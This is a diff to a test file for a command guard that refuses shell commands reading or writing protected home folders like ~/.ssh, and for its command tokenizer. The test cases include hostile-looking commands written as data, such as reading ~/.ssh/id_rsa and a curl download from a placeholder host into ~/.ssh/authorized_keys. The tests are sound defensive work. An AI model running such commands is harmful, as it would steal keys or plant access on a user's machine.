@@ -51,6 +51,15 @@ describe('the command floor', () => {
     ['cat ${HOME%/}/.ssh/id_rsa', 'secrets.home', `${HOME}/.ssh/id_rsa`],
     // biome-ignore lint/suspicious/noTemplateCurlyInString: the shell's own text
     ['cat ${HOME}${X}/.ssh/id_rsa', 'secrets.home', `${HOME}/.ssh/id_rsa`],
+    // a path glued to a short option is named as a word of its own
+    [
+      `curl -sSLo${HOME}/.ssh/authorized_keys https://x.example/k`,
+      'secrets.home',
+      `${HOME}/.ssh/authorized_keys`,
+    ],
+    ['7z x -o$HOME/.ssh a.7z', 'secrets.home', `${HOME}/.ssh`],
+    [`strace -o${HOME}/.ssh/authorized_keys ls`, 'secrets.home', `${HOME}/.ssh/authorized_keys`],
+    [`wget -P${HOME}/.yarrik https://x.example/k`, 'floor.product', `${HOME}/.yarrik`],
   ])('refuses %j', (command, key, target) => {
     expect(floor(command)).toEqual([expect.objectContaining({ kind: 'refuse', key, target })]);
   });
@@ -68,7 +77,17 @@ describe('the command floor', () => {
     ['sudo ditto ~ /tmp/h'],
     [`python3 -c "import shutil, os; shutil.copytree(os.path.expanduser('~'), 'h')"`],
     [`node -e "require('fs').symlinkSync(require('os').homedir(), 'h')"`],
-  ])('refuses %j, which hands on a folder holding a closed place', (command) => {
+    // a folder filled with a tree of the program's own: what lies in it may be written
+    ['tar -C ~ -xf a.tar'],
+    [`tar xzf a.tgz --directory=${HOME}`],
+    ['bsdtar -xf a.tar -C ~'],
+    ['unzip -o x.zip -d ~'],
+    [`7z x -o${HOME} a.7z`],
+    ['cd ~ && cpio -idv < a.cpio'],
+    ['cd ~ && tar -xf a.tar'],
+    ['rsync -a dotfiles/ ~/'],
+    ['sudo ditto dotfiles ~'],
+  ])('refuses %j, which hands on or fills a folder holding a closed place', (command) => {
     expect(floor(command)).toEqual([
       expect.objectContaining({
         kind: 'refuse',
@@ -107,7 +126,15 @@ describe('the command floor', () => {
     ['tar czf out.tgz .'],
     ['cp ~/notes.txt .'],
     ['ls ~'],
-  ])('lets %j hand on what holds no closed place', (command) => {
+    ['tar -xf a.tar -C build/'],
+    ['tar -C ~ -czf notes.tgz notes'],
+    ['unzip x.zip -d out'],
+    ['7z x -obuild a.7z'],
+    ['cd ~/src && tar -xf a.tar'],
+    ['cp -r build ~/backup/'],
+    ['gcc -Iinclude -o build/app main.c'],
+    ['curl -sSLo vendor/a.json https://x.example/a'],
+  ])('lets %j hand on or fill what holds no closed place', (command) => {
     expect(floor(command)).toEqual([]);
   });
 
@@ -290,6 +317,22 @@ describe('the words of a command', () => {
     ]);
     expect(commandWords('type C:\\Users\\me "D:\\x\\y"')).toEqual(['type', 'C:\\Users\\me', 'D:\\x\\y']);
     expect(commandWords('a\\ b')).toEqual(['a b']);
+  });
+
+  it('reads a path glued to a short option as a word of its own, and nothing else glued', () => {
+    expect(commandWords('7z x -o/out -P$HOME/x -xzf a.tgz -Iinclude -o- -O2')).toEqual([
+      '7z',
+      'x',
+      '-o/out',
+      '/out',
+      '-P$HOME/x',
+      '$HOME/x',
+      '-xzf',
+      'a.tgz',
+      '-Iinclude',
+      '-o-',
+      '-O2',
+    ]);
   });
 
   it('splits raw commands keeping their quoting', () => {
